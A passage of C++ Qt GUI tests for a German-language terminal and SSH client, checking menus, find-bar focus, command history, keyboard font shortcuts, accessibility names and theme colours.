    ASSERT_TRUE(Spin::until([&] { return QApplication::activeWindow() == main && !main->isMinimized(); }));
    QMenu *windows = delegate.mainMenus().last();
    emit windows->aboutToShow();
    QStringList listed = titles(windows);
    EXPECT_EQ(listed.first(), QStringLiteral("Minimieren"));
    EXPECT_TRUE(listed.contains(main->windowTitle())) << listed.join(u'|').toStdString();
    // Opened again, the menu lists each window once.
    emit windows->aboutToShow();
    EXPECT_EQ(titles(windows), listed);

    delegate.showPopover();
    ASSERT_TRUE(delegate.popover()->isVisible());
    main->activateWindow();
    ASSERT_TRUE(Spin::until([&] { return QApplication::activeWindow() == main; }));
    QTest::keyClick(main->windowHandle(), Qt::Key_H, Qt::ControlModifier | Qt::ShiftModifier);
    EXPECT_TRUE(Spin::until([&] { return main->isMinimized() && tips->isMinimized(); }));
    EXPECT_FALSE(delegate.popover()->isMinimized());

    // "Minimieren" from the menu itself still works after the menu was rebuilt.
    main->showNormal();
    main->activateWindow();
    ASSERT_TRUE(Spin::until([&] { return QApplication::activeWindow() == main && !main->isMinimized(); }));
    item(windows, "Minimieren")->trigger();
    EXPECT_TRUE(main->isMinimized());
}

// The about box names the project's version.
TEST(AppDelegateTest, AboutBoxShowsTheVersion)
{
    AppDelegate::describeApplication();
    EXPECT_EQ(QApplication::applicationVersion(), QStringLiteral(QV_PROJECT_VERSION));
    AppDelegate delegate;
    delegate.setupMainMenu();
    QString shown;
    QTimer::singleShot(0, [&] {
        if (auto *box = qobject_cast<QMessageBox *>(QApplication::activeModalWidget())) {
            shown = box->text();
            box->accept();
        }
    });
    item(delegate.mainMenus().first(), "Über quorvane")->trigger();
    EXPECT_EQ(shown, QStringLiteral("Quorvane " QV_PROJECT_VERSION));
}

// A screen reader finds every window and every control of it by a German name.
TEST(AppDelegateTest, EveryWindowAndControlHasAName)
{
    AppDelegate delegate;
    delegate.applicationDidFinishLaunching();
    SessionManager *sessions = delegate.sessions();
    ASSERT_TRUE(Spin::until([&] { return sessions->mainWindow() != nullptr; }));
    auto *main = qobject_cast<MainWindowView *>(sessions->mainWindow());
    using Kind = SessionManager::WindowKind;
    QStringList unnamed;
    const auto audit = [&](QWidget *window) {
        ASSERT_TRUE(window);
        window->show();
        ASSERT_TRUE(QTest::qWaitForWindowExposed(window));
        unnamed += unnamedControls(window);
    };

    audit(main); // the first steps
    audit(sessions->window(Kind::tips));
    delegate.showPopover();
    audit(delegate.popover());
    delegate.appState()->setPage(PopoverPage::settings);
    audit(delegate.popover());
    delegate.popover()->hide();
    sessions->openProfilesWindow();
    audit(sessions->window(Kind::profiles));
    sessions->openSnippetsWindow();
    audit(sessions->window(Kind::snippets));
    sessions->openTranscriptsWindow();
    audit(sessions->window(Kind::transcripts));
    sessions->toggleCommandPalette();
    audit(sessions->window(Kind::palette));
    sessions->toggleCommandHistory();
    audit(sessions->window(Kind::historyPalette));

    const SSHHost profile = host(QStringLiteral("alpha"), std::nullopt);
    delegate.shell()->hostStore()->add(profile);
    sessions->openLocalSession();
    audit(main); // sidebar rows, a terminal
    main->showEditor(profile);
    ASSERT_TRUE(Spin::until([&] { return main->editor() && main->editor()->isVisible(); }));
    audit(main->editor()->window());
    EXPECT_TRUE(unnamed.isEmpty()) << unnamed.join(u'\n').toStdString();
}

// "Sitzung schließen" in the main window closes the selected session and leaves the window open
// (without a tray, closing it would end the program); in any other window it closes that window.
TEST(AppDelegateTest, CloseSessionChordClosesTheSelectedSession)
{
    AppDelegate delegate;
    delegate.setupMainMenu();
    SessionManager *sessions = delegate.sessions();
    LocalSession *first = sessions->openLocalSession();
    LocalSession *second = sessions->openLocalSession();
    sessions->showMainWindow();
    QWidget *window = sessions->mainWindow();
    ASSERT_TRUE(QTest::qWaitForWindowActive(window));
    ASSERT_EQ(sessions->selectedSessionID(), second->id());

    QTest::keyClick(window->windowHandle(), Qt::Key_W, Qt::ControlModifier | Qt::ShiftModifier);
    EXPECT_EQ(sessions->localSessions(), QList<LocalSession *>{first});
    EXPECT_EQ(sessions->mainWindow(), window);
    EXPECT_TRUE(window->isVisible());

    sessions->openProfilesWindow();
    QPointer<QWidget> profiles = sessions->window(SessionManager::WindowKind::profiles);
    ASSERT_TRUE(profiles);
    ASSERT_TRUE(QTest::qWaitForWindowActive(profiles));
    QTest::keyClick(profiles->windowHandle(), Qt::Key_W, Qt::ControlModifier | Qt::ShiftModifier);
    EXPECT_TRUE(Spin::until([&] { return profiles.isNull(); }));
    EXPECT_EQ(sessions->localSessions(), QList<LocalSession *>{first});
}

// The find bar takes the keyboard when it opens (menu chord or toolbar button) and keeps it while
// searching: neither the term nor the Return for the next match reaches the shell. Escape closes
// the bar and gives the keyboard back to the terminal.
TEST(AppDelegateTest, FindBarKeepsTheKeyboardUntilEscape)
{
    SshServer server;
    QV_START_PEER_OR_SKIP(server);
    AppDelegate delegate;
    delegate.setupMainMenu();
    SessionManager *sessions = delegate.sessions();
    const std::shared_ptr<TerminalTab> tab = sessions->openSSHSession(sshProfile(server, QStringLiteral("alpha")));
    ASSERT_TRUE(tab);
    sessions->showMainWindow();
    auto *window = qobject_cast<MainWindowView *>(sessions->mainWindow());
    ASSERT_TRUE(window);
    ASSERT_TRUE(QTest::qWaitForWindowActive(window));
    ASSERT_TRUE(Spin::until([&] { return tab->connected() && tab->controller()->ptySession(); }, 20000));
    SessionDetailView *detail = window->detail()->sessionDetail();
    ASSERT_TRUE(detail);
    TerminalView *terminal = detail->mainTerminal();
    ASSERT_TRUE(Spin::until([&] { return QApplication::focusWidget() == terminal; }));
    // Two matches that differ in case; the command line that prints them holds neither.
    tab->controller()->ptySession()->write("printf '%s%s eins\\n%s%s zwei\\n' Mar ke MAR KE\r");
    ASSERT_TRUE(Spin::until([&] { return tab->controller()->transcript().contains(u"MARKE zwei"); }, 10000));

    const auto focusedField = [&] {
        return detail->searchBar() && QApplication::focusWidget() == detail->searchBar()->field();
    };
    QTest::keyClick(window->windowHandle(), Qt::Key_F, Qt::ControlModifier | Qt::ShiftModifier);
    ASSERT_TRUE(Spin::until(focusedField));
    QTest::keyClicks(QApplication::focusWidget(), QStringLiteral("marke"));
    EXPECT_EQ(tab->searchTerm(), QStringLiteral("marke"));
    QTest::keyClick(QApplication::focusWidget(), Qt::Key_Return);
    EXPECT_EQ(terminal->selectedText(), QStringLiteral("Marke"));
    Spin::wait(100); // anything queued to move the focus has run
    ASSERT_TRUE(focusedField());
    QTest::keyClick(QApplication::focusWidget(), Qt::Key_Return);
    EXPECT_EQ(terminal->selectedText(), QStringLiteral("MARKE"));
    Spin::wait(100); // anything queued to move the focus has run
    EXPECT_TRUE(focusedField());

    QTest::keyClick(QApplication::focusWidget(), Qt::Key_Escape);
    EXPECT_FALSE(tab->searchVisible());
    EXPECT_TRUE(Spin::until([&] { return QApplication::focusWidget() == terminal; }));

    // The toolbar's button opens it the same way.
    auto *toolbar = qobject_cast<SessionToolbar *>(window->topBar()->content());
    ASSERT_TRUE(toolbar);
    QTest::mouseClick(toolbar->findButton(), Qt::LeftButton);
    EXPECT_TRUE(Spin::until(focusedField));
    QTest::keyClick(QApplication::focusWidget(), Qt::Key_Escape);
    EXPECT_TRUE(Spin::until([&] { return QApplication::focusWidget() == terminal; }));

    // Nothing typed into the bar reached the shell: a line written after it runs on its own.
    tab->controller()->ptySession()->write("echo ende-$((6*7))\r");
    EXPECT_TRUE(Spin::until([&] { return tab->controller()->transcript().contains(u"ende-42"); }, 10000))
        << tab->controller()->transcript().right(300).toStdString();
    EXPECT_FALSE(tab->controller()->transcript().contains(u"marke"));
    delegate.shell()->closeTab(tab);
}

// Two tabs on one server, the second shown, the first picked as the sidebar picks it: a command
// taken from the history (Strg+Umschalt+R, Return) waits at the prompt of the tab now shown, runs
// there on Return, and the Handoff offers that tab's host.
TEST(AppDelegateTest, HistoryEntryReachesTheTabPickedInTheSidebar)
{
    SshServer server;
    QV_START_PEER_OR_SKIP(server);
    AppDelegate delegate;
    delegate.setupMainMenu();
    SessionManager *sessions = delegate.sessions();
    const std::shared_ptr<TerminalTab> first = sessions->openSSHSession(sshProfile(server, QStringLiteral("erster")));
    const std::shared_ptr<TerminalTab> second = sessions->openSSHSession(sshProfile(server, QStringLiteral("zweiter")));
    ASSERT_TRUE(first && second);
    for (const auto &tab : {first, second})
        ASSERT_TRUE(Spin::until([&] { return tab->connected() && tab->controller()->ptySession(); }, 20000));
    auto *window = qobject_cast<MainWindowView *>(sessions->mainWindow());
    ASSERT_TRUE(window);
    ASSERT_TRUE(QTest::qWaitForWindowActive(window));
    ASSERT_EQ(sessions->selectedSessionID(), second->id());

    sessions->showSession(first->id()); // a tap on the sidebar's row
    ASSERT_TRUE(Spin::until([&] {
        SessionDetailView *detail = window->detail()->sessionDetail();
        const auto *terminal = detail ? qobject_cast<QuorvaneTerminalView *>(detail->mainTerminal()) : nullptr;
        return terminal && terminal->isVisible() && terminal->controller() == first->controller();
    }));
    EXPECT_EQ(sessions->handoffActivity()->userInfo.value(QStringLiteral("hostName")), QStringLiteral("erster"));
    delegate.shell()->commandHistory()->record(QStringLiteral("echo verlauf-$((6*7))"), QStringLiteral("erster"));

    QTest::keyClick(window->windowHandle(), Qt::Key_R, Qt::ControlModifier | Qt::ShiftModifier);
    auto *history =
        qobject_cast<CommandHistoryPaletteView *>(sessions->window(SessionManager::WindowKind::historyPalette));
    ASSERT_TRUE(history);
    ASSERT_TRUE(Spin::until([&] { return QApplication::focusWidget() == history->panel()->searchField(); }));
    QTest::keyClick(QApplication::focusWidget(), Qt::Key_Return);
    ASSERT_TRUE(Spin::until([&] { return first->controller()->transcript().contains(u"echo verlauf-$((6*7))"); }))
        << first->controller()->transcript().right(300).toStdString();
    EXPECT_FALSE(first->controller()->transcript().contains(u"verlauf-42")) << "typed, not run";

    TerminalView *shown = window->detail()->sessionDetail()->mainTerminal();
    window->activateWindow(); // as the desktop does when the panel above it closes
    ASSERT_TRUE(QTest::qWaitForWindowActive(window));
    shown->setFocus();
    ASSERT_TRUE(Spin::until([&] { return QApplication::focusWidget() == shown; }));
    QTest::keyClick(window->windowHandle(), Qt::Key_Return);
    EXPECT_TRUE(Spin::until([&] { return first->controller()->transcript().contains(u"verlauf-42"); }, 10000));
    EXPECT_FALSE(second->controller()->transcript().contains(u"verlauf"));
    sessions->close(first->id());
    sessions->close(second->id());
}

// Strg+Umschalt++ and Strg+Umschalt+- change the terminal's font on a US keyboard, where "+" is
// Umschalt+=, as on a German one, where it is a key of its own: real key presses through the X
// server (app_font_chords_x11); the shell in front gets none of them.
TEST(AppDelegateTest, FontChordsOnUSAndGermanKeyboards)
{
    if (QGuiApplication::platformName() != QLatin1String("xcb"))
        GTEST_SKIP() << "needs an X server (app_font_chords_x11)";
    AppDelegate delegate;
    delegate.setupMainMenu();
    SessionManager *sessions = delegate.sessions();
    LocalSession *local = sessions->openLocalSession();
    sessions->showMainWindow();
    QWidget *window = sessions->mainWindow();
    ASSERT_TRUE(window);
    ASSERT_TRUE(QTest::qWaitForWindowExposed(window));
    // The small window manager gives the keyboard to the window under the pointer.
    QCursor::setPos(window->mapToGlobal(window->rect().center()));
    window->activateWindow();
    ASSERT_TRUE(Spin::until([&] { return QApplication::activeWindow() == window; }, 10000));
    const auto screen = [&] { return screenText(local->terminal()); };
    ASSERT_TRUE(Spin::until([&] { return !screen().trimmed().isEmpty(); }, 10000)) << "the shell's prompt";
    const QString before = screen();

    for (const char *layout : {"us", "de"}) {
        ASSERT_EQ(QProcess::execute(QStringLiteral("setxkbmap"), {QString::fromLatin1(layout)}), 0);
        Spin::wait(300); // the new keymap reaches the program
        // A connection of its own for each layout: Xlib keeps the keymap it found first.
        XTestKeyboard keyboard;
        ASSERT_TRUE(keyboard.ok());
        for (const auto &[key, step] : {std::pair{XK_plus, 1.0}, std::pair{XK_minus, -1.0}}) {
            const double size = delegate.shell()->terminalFontSize();
            keyboard.keys({XK_Control_L, XK_Shift_L, KeySym(key)}, true);
            keyboard.keys({KeySym(key), XK_Shift_L, XK_Control_L}, false);
            EXPECT_TRUE(Spin::until([&] { return delegate.shell()->terminalFontSize() == size + step; }, 5000))
                << layout << " " << (step > 0 ? "+" : "-") << ": " << delegate.shell()->terminalFontSize();
        }
    }
    ASSERT_EQ(QProcess::execute(QStringLiteral("setxkbmap"), {QStringLiteral("us")}), 0);
    Spin::wait(300); // for a key that reached the shell
    EXPECT_EQ(screen(), before);
}

// A local shell finds with the same bar: Strg+Umschalt+F opens it above the shell's terminal with
// the keyboard in its field, Return finds the next match, Escape gives the keyboard back to the
// shell, and each shell keeps its own term.
TEST(AppDelegateTest, LocalTerminalFindsWithTheSameBar)
{
    AppDelegate delegate;
    delegate.setupMainMenu();
    SessionManager *sessions = delegate.sessions();
    LocalSession *other = sessions->openLocalSession();
    LocalSession *local = sessions->openLocalSession();
    sessions->showMainWindow();
    auto *window = qobject_cast<MainWindowView *>(sessions->mainWindow());
    ASSERT_TRUE(window);
    ASSERT_TRUE(QTest::qWaitForWindowActive(window));
    TerminalView *terminal = window->currentTerminal();
    ASSERT_TRUE(terminal);
    ASSERT_TRUE(Spin::until([&] { return QApplication::focusWidget() == terminal; }));
    const auto screen = [&] { return screenText(local->terminal()); };
    // Two matches that differ in case; the command line that prints them holds neither.
    local->process()->write("printf '%s%s eins\\n%s%s zwei\\n' Mar ke MAR KE\r");
    ASSERT_TRUE(Spin::until([&] { return screen().contains(u"MARKE zwei"); }, 10000)) << screen().toStdString();

    const auto bar = [&] { return window->detail()->localSearchBar(); };
    const auto focusedField = [&] { return bar() && QApplication::focusWidget() == bar()->field(); };
    QTest::keyClick(window->windowHandle(), Qt::Key_F, Qt::ControlModifier | Qt::ShiftModifier);
    ASSERT_TRUE(Spin::until(focusedField));
    EXPECT_TRUE(local->searchVisible());
    QTest::keyClicks(QApplication::focusWidget(), QStringLiteral("marke"));
    EXPECT_EQ(local->searchTerm(), QStringLiteral("marke"));
    QTest::keyClick(QApplication::focusWidget(), Qt::Key_Return);
    EXPECT_EQ(terminal->selectedText(), QStringLiteral("Marke"));
    Spin::wait(100); // anything queued to move the focus has run
    ASSERT_TRUE(focusedField());
    QTest::keyClick(QApplication::focusWidget(), Qt::Key_Return);
    EXPECT_EQ(terminal->selectedText(), QStringLiteral("MARKE"));
    const QString scale = qEnvironmentVariable("QT_SCALE_FACTOR", QStringLiteral("1"));
    for (const auto &[theme, look] :
         {std::pair{QStringLiteral("black"), "dark"}, std::pair{QStringLiteral("light"), "light"}}) {
        delegate.shell()->setSelectedThemeID(theme);
        ASSERT_TRUE(WindowLook::waitFor(QLatin1String(look) == QLatin1String("dark")));
        window->grab().save(QDir(QStringLiteral(QV_SCREENSHOT_DIR))
                                .filePath(QStringLiteral("local-find-%1-x%2.png").arg(QLatin1String(look), scale)));
    }

    // The other shell has no bar; back here, the bar and its term are there again.
    sessions->setSelectedSessionID(other->id());
    EXPECT_FALSE(bar());
    sessions->setSelectedSessionID(local->id());
    ASSERT_TRUE(Spin::until([&] { return bar() != nullptr; }));
    EXPECT_EQ(bar()->field()->text(), QStringLiteral("marke"));
    bar()->field()->setFocus(Qt::OtherFocusReason);
    QTest::keyClick(QApplication::focusWidget(), Qt::Key_Escape);
    EXPECT_FALSE(local->searchVisible());
    EXPECT_TRUE(Spin::until([&] { return QApplication::focusWidget() == window->currentTerminal(); }));
    EXPECT_TRUE(Spin::until([&] { return !bar(); }));

    // Nothing typed into the bar reached the shell: a line written after it runs on its own.
    local->process()->write("echo ende-$((6*7))\r");
    EXPECT_TRUE(Spin::until([&] { return screen().contains(u"ende-42"); }, 10000)) << screen().toStdString();
    EXPECT_FALSE(screen().contains(u"marke")) << screen().toStdString();
}

// Every window and popup takes the active theme's light or dark look, the open ones again when the
// theme changes: the main window, the popover, the palette, the profiles window, the profile
// editor sheet and a menu.
TEST(AppDelegateTest, EveryWindowTakesTheThemesLook)
{
    AppDelegate delegate;
    delegate.applicationDidFinishLaunching();
    SessionManager *sessions = delegate.sessions();
    ASSERT_TRUE(Spin::until([&] { return sessions->mainWindow() != nullptr; }));
    auto *main = qobject_cast<MainWindowView *>(sessions->mainWindow());
    ASSERT_TRUE(main);
    delegate.showPopover();
    sessions->toggleCommandPalette();
    sessions->openProfilesWindow();
    main->showEditor(std::nullopt);
    QMenu *menu = main->bottomBar()->newMenu();
    menu->popup(main->mapToGlobal(QPoint(20, 20)));
    const QList<QPointer<QWidget>> windows = {main,
                                              delegate.popover(),
                                              sessions->window(SessionManager::WindowKind::palette),
                                              sessions->window(SessionManager::WindowKind::profiles),
                                              main->editor(),
                                              menu};
    for (const QPointer<QWidget> &window : windows)
        ASSERT_TRUE(window);
    const auto allAre = [&](bool dark) {
        return std::all_of(windows.cbegin(), windows.cend(), [dark](const QPointer<QWidget> &window) {
            const QPalette palette = window->palette();
            return (palette.color(QPalette::Window).lightness() < 128) == dark &&
                   (palette.color(QPalette::Base).lightness() < 128) == dark &&
                   (palette.color(QPalette::WindowText).lightness() < 128) == !dark;
        });
    };
    delegate.shell()->setSelectedThemeID(QStringLiteral("dracula"));
    EXPECT_TRUE(Spin::until([&] { return allAre(true); }));
    delegate.shell()->setSelectedThemeID(QStringLiteral("light"));
    EXPECT_TRUE(Spin::until([&] { return allAre(false); }));
    delegate.shell()->setSelectedThemeID(QStringLiteral("midnight"));
    EXPECT_TRUE(Spin::until([&] { return allAre(true); }));
}

} // namespace
